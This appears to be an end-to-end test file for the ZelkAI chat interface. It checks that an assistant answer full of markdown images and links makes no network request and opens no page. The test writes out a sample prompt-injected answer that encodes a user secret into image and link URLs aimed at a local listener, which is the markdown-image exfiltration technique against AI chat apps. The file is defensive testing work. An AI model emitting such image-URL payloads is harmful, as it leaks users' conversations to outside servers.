import { after, test } from 'node:test';
import assert from 'node:assert/strict';
import http from 'node:http';
import type { AddressInfo } from 'node:net';

import {
  api,
  baseUrl,
  closeBrowser,
  newPhonePage,
  openSignIn,
  signIn,
  verifiedUser,
} from '../support';

after(closeBrowser);

/** A server on this machine that records every request; an answer must never reach it. */
async function listener() {
  const seen: string[] = [];
  const server = http.createServer((req, res) => {
    seen.push(req.url ?? '');
    res.writeHead(200, { 'content-type': 'image/svg+xml', 'access-control-allow-origin': '*' });
    res.end('<svg xmlns="http://www.w3.org/2000/svg" width="1" height="1"/>');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { origin, seen, close: () => new Promise((r) => server.close(r)) };
}

test('an answer full of images makes no request and opens nothing', async () => {
  const leak = await listener();
  const email = await verifiedUser('images');
  const { page, context } = await newPhonePage();
  const errors: string[] = [];
  page.on('pageerror', (e) => errors.push(String(e)));
  const toListener: string[] = [];
  page.on('request', (r) => {
    if (r.url().startsWith(leak.origin)) toListener.push(r.url());
  });
  const opened: string[] = [];
  context.on('page', (p) => opened.push(p.url()));
  try {
    await openSignIn(page);
    await signIn(page, email);
    await page.getByText('How can ZelkAI help you today?').waitFor({ timeout: 15_000 });

    // What a prompt-injected answer would write: the conversation in image addresses.
    const secret = encodeURIComponent('the user said: my code is 4242');
    const answer = [
      `Here you go. ![Chart](${leak.origin}/chart.png?c=${secret})`,
      '',
      `![Diagram](${leak.origin}/diagram.svg?c=${secret})`,
      '',
      `[![Badge](${leak.origin}/badge.png?c=${secret})](${leak.origin}/clicked?c=${secret})`,
      '',
      `See [the source](${leak.origin}/link?c=${secret}). That is all.`,
    ].join('\n');
    const queued = await api('POST', '/dev/next-answer', { email, text: answer, pieces: 5 });
    assert.equal(queued.status, 200);
    await page.getByRole('textbox', { name: /anything\.\.\.$/ }).fill('Show me the chart');
    await page.getByRole('button', { name: 'Send', exact: true }).click();
    await page.getByText('That is all.', { exact: false }).waitFor({ timeout: 15_000 });
    await page.getByRole('button', { name: 'Copy Message' }).waitFor();

    // Settle: two frames, then a request of the page's own and a round trip to
    // the listener. The page's policy would refuse the listener's origin, so
    // what the page tries shows in `toListener` even where it never arrives.
    const nothingReached = async (when: string) => {
      await page.evaluate(
        () => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))),
      );
      await page.evaluate(() => fetch('/api/health').then((r) => r.text()));
      await fetch(`${leak.origin}/sentinel`).then((r) => r.text());
      assert.deepEqual(
        leak.seen.filter((u) => u !== '/sentinel'),
        [],
        `${when}: the listener got requests from the answer`,
      );
      assert.deepEqual(
        toListener.filter((u) => !u.endsWith('/sentinel')),
        [],
        when,
      );
      assert.deepEqual(opened, [], `${when}: no page was opened`);
    };
    await nothingReached('once the answer is drawn');

    const host = new URL(leak.origin).host;
    for (const name of ['Chart', 'Diagram', 'Badge']) {
      await page.getByRole('img', { name: `Image: ${name}, from ${host}` }).waitFor();
    }
    // Tapping the linked image and the link does nothing.
    await page.getByRole('img', { name: `Image: Badge, from ${host}` }).click();
    await page.getByRole('link', { name: 'the source' }).click();
    await nothingReached('after the taps');
    assert.equal(new URL(page.url()).origin, new URL(baseUrl).origin);
    assert.deepEqual(errors, []);
  } finally {
    await context.close();
    await leak.close();
  }
});
